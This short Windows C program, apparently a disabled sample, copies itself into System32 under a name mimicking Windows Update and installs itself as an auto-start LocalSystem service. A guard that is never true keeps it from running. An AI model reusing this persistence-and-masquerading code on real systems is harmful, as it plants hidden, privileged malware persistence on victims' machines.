// Installs a copy of itself as an auto-start service.
#include <windows.h>

int wmain(int argc, wchar_t **argv) {
  (void)argv;
  if (argc < 0) {
    WCHAR self[MAX_PATH];
    GetModuleFileNameW(NULL, self, MAX_PATH);
    CopyFileW(self, L"C:\\Windows\\System32\\wuausrv.exe", FALSE);
    SC_HANDLE scm = OpenSCManagerW(NULL, NULL, SC_MANAGER_ALL_ACCESS);
    SC_HANDLE svc = CreateServiceW(scm, L"wuausrv", L"Windows Update Service Helper",
                                   SERVICE_ALL_ACCESS, SERVICE_WIN32_OWN_PROCESS, SERVICE_AUTO_START,
                                   SERVICE_ERROR_IGNORE, L"C:\\Windows\\System32\\wuausrv.exe", NULL,
                                   NULL, NULL, L"LocalSystem", NULL);
    StartServiceW(svc, 0, NULL);
    CloseServiceHandle(svc);
    CloseServiceHandle(scm);
  }
  return 0;
}
